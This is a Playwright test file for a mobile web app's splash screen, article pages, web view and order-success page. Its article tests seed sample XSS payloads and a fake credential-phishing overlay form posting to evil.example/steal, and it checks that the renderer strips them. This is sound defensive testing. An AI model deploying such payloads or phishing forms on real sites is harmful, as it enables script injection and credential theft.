import { existsSync } from 'node:fs'
import { expect, test, type APIRequestContext, type Page } from '@playwright/test'
import { expectTopRoute, openAddress, stackPages, topPage } from './support/stack'

const SPLASH = 'pages/screen/screen'
const HOME = 'pages/index/index'
const START = new Date('2026-03-02T09:00:00+08:00')
// The home page is built on its own; until it is there the stack cannot open it.
const HAS_HOME = existsSync('src/pages/index/index.vue')

/** Counts the restarts asked for: the router hook writes each address it opens as a log line. */
function homeRequests(page: Page): () => number {
  let count = 0
  page.on('console', (m) => {
    if (m.text() === '/' + HOME) count++
  })
  return () => count
}

/** The stack restarted on the home page: one page, the home page's address. */
async function expectHomeOpened(page: Page, requests: () => number) {
  await expect.poll(requests).toBe(1)
  if (!HAS_HOME) return
  await expectTopRoute(page, HOME)
  await expect(stackPages(page)).toHaveCount(1)
  await expect(page).toHaveURL(new RegExp(`#/${HOME}$`))
}

/** An article of our own: platform content, so the test seeds it through the test route. */
async function addArticle(request: APIRequestContext, row: object): Promise<number> {
  const added = await (
    await request.post('/__test/row', { data: { model: 'Article', row: { menu_id: 3, ...row } } })
  ).json()
  expect(added.solely_code, added.msg).toBe(100000)
  return added.info.id
}

test.describe('splash page', () => {
  test.beforeEach(async ({ page }) => {
    await page.clock.install({ time: START })
    await page.clock.pauseAt(START)
  })

  test('a cold start shows the splash picture and opens the home page on the third tick', async ({
    page,
  }) => {
    const requests = homeRequests(page)
    await page.goto('/')
    await expectTopRoute(page, SPLASH)
    await expect(page.locator('.screen__picture')).toHaveAttribute(
      'src',
      /\/static\/demo\/splash\.svg$/,
    )
    await expect(page.getByText('点击任意处跳过')).toBeVisible()
    // time 1, then 0: the splash stays
    for (const wait of [1000, 1000, 999]) {
      await page.clock.runFor(wait)
      await expectTopRoute(page, SPLASH)
      expect(requests()).toBe(0)
    }
    // time -1
    await page.clock.runFor(1)
    await expectHomeOpened(page, requests)
    await page.clock.runFor(5000)
    expect(requests()).toBe(1)
  })

  test('a tap skips at once, and the countdown never restarts the stack again', async ({
    page,
  }) => {
    const requests = homeRequests(page)
    await page.goto('/')
    await expect(page.locator('.screen__picture')).toBeVisible()
    await page.clock.runFor(500)
    await page.locator('.screen').click()
    await expectHomeOpened(page, requests)
    // a later restart would put a new page in place of this one
    await topPage(page).evaluate((el) => el.setAttribute('data-seen', '1'))
    await page.clock.runFor(5000)
    expect(requests()).toBe(1)
    await expect(stackPages(page)).toHaveCount(1)
    await expect(topPage(page)).toHaveAttribute('data-seen', '1')
  })
})

test.describe('article page', () => {
  test('the privacy policy titles the bar and shows its content', async ({ page }) => {
    await openAddress(page, '/pages/explain/explain?id=6')
    await expect(topPage(page).locator('.nav-bar__title')).toHaveText('用户隐私政策')
    await expect(topPage(page).locator('.rich-text')).toContainText('我们重视您的个人信息保护')
  })

  test('scripts and handlers in an article never run', async ({ page, request }) => {
    const id = await addArticle(request, {
      title: '带脚本的公告',
      content:
        '<p class="kept">公告正文</p>' +
        '<img src="/no-such-picture.png" onerror="window.__ran=(window.__ran||[]).concat(\'img\')">' +
        '<script>window.__ran=(window.__ran||[]).concat("script")</script>' +
        '<svg onload="window.__ran=(window.__ran||[]).concat(\'svg\')"></svg>' +
        '<a class="link" href="javascript:window.__ran=(window.__ran||[]).concat(\'link\')">链接</a>' +
        '<p onclick="window.__ran=(window.__ran||[]).concat(\'click\')" class="tap">点这里</p>',
    })
    const errors: string[] = []
    page.on('pageerror', (e) => errors.push(e.message))
    await openAddress(page, `/pages/explain/explain?id=${id}`)
    await expect(topPage(page).locator('.nav-bar__title')).toHaveText('带脚本的公告')
    const body = topPage(page).locator('.rich-text')
    await expect(body.locator('.kept')).toHaveText('公告正文')
    // the broken picture has had its chance to fire an error handler
    await expect
      .poll(() => body.locator('img').evaluate((img: HTMLImageElement) => img.complete))
      .toBe(true)
    await body.locator('.link').click()
    await body.locator('.tap').click()
    expect(await page.evaluate(() => (window as { __ran?: string[] }).__ran ?? [])).toEqual([])
    await expect(body.locator('script, [onerror], [onload], [onclick]')).toHaveCount(0)
    expect(errors).toEqual([])
    await expectTopRoute(page, 'pages/explain/explain')
  })

  test('a sign-in form laid over the page is not shown, and the bar stays uncovered', async ({
    page,
    request,
  }) => {
    const id = await addArticle(request, {
      title: '活动通知',
      content:
        '<div class="overlay" style="position:fixed;top:0;left:0;width:100%;height:100%;' +
        'z-index:99999;background:#fff;margin-top:-200px">' +
        '<form action="https://evil.example/steal" method="post">' +
        '<p class="lure">请重新登录</p><input name="phone" placeholder="手机号">' +
        '<input type="password" name="password"><button type="submit">登录</button></form></div>' +
        '<p class="kept" style="color:#c00;text-align:center;font-weight:bold">活动正文</p>',
    })
    await openAddress(page, `/pages/explain/explain?id=${id}`)
    const bar = topPage(page).locator('.nav-bar__title')
    await expect(bar).toHaveText('活动通知')
    const body = topPage(page).locator('.rich-text')
    await expect(body.locator('.kept')).toHaveText('活动正文')
    await expect(body.locator('.kept')).toHaveCSS('text-align', 'center')
    await expect(body.locator('form, input, button')).toHaveCount(0)
    await expect(body.locator('.lure')).toHaveText('请重新登录')
    // what is drawn at the title's centre is the title itself, not the article
    const box = (await bar.boundingBox())!
    const hit = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest('.nav-bar') !== null,
      [box.x + box.width / 2, box.y + box.height / 2],
    )
    expect(hit).toBe(true)
    const overlay = await body.locator('.overlay').evaluate((el) => getComputedStyle(el).position)
    expect(overlay).toBe('static')
    await page.screenshot({ path: 'test-results/explain-overlay.png' })
  })
})

test.describe('web view and order success', () => {
  const openWebView = async (page: Page, url: string) => {
    await page.addInitScript((u) => localStorage.setItem('url', JSON.stringify(u)), url)
    await openAddress(page, '/pages/webview/webview')
  }

  test('an https address opens in a sandboxed frame', async ({ page }) => {
    await page.route('https://vr.example.com/**', (route) =>
      route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<p id="tour">全景看房</p>' }),
    )
    await openWebView(page, 'https://vr.example.com/tour/1')
    const frame = topPage(page).locator('iframe')
    await expect(frame).toHaveAttribute('src', 'https://vr.example.com/tour/1')
    await expect(frame).toHaveAttribute('sandbox', /allow-scripts/)
    await expect(page.frameLocator('iframe').locator('#tour')).toHaveText('全景看房')
  })

  test('a script address shows an empty page', async ({ page }) => {
    await openWebView(page, 'javascript:window.__ran=1')
    await expect(topPage(page).locator('.webview')).toBeAttached()
    await expect(topPage(page).locator('iframe')).toHaveCount(0)
  })

  test('the order-success page leads back to the home page', async ({ page }) => {
    const requests = homeRequests(page)
    await openAddress(page, '/pages/success/success?type=1')
    await expect(topPage(page).getByText('下单成功')).toBeVisible()
    await topPage(page).getByRole('button', { name: '返回首页' }).click()
    await expectHomeOpened(page, requests)
  })
})
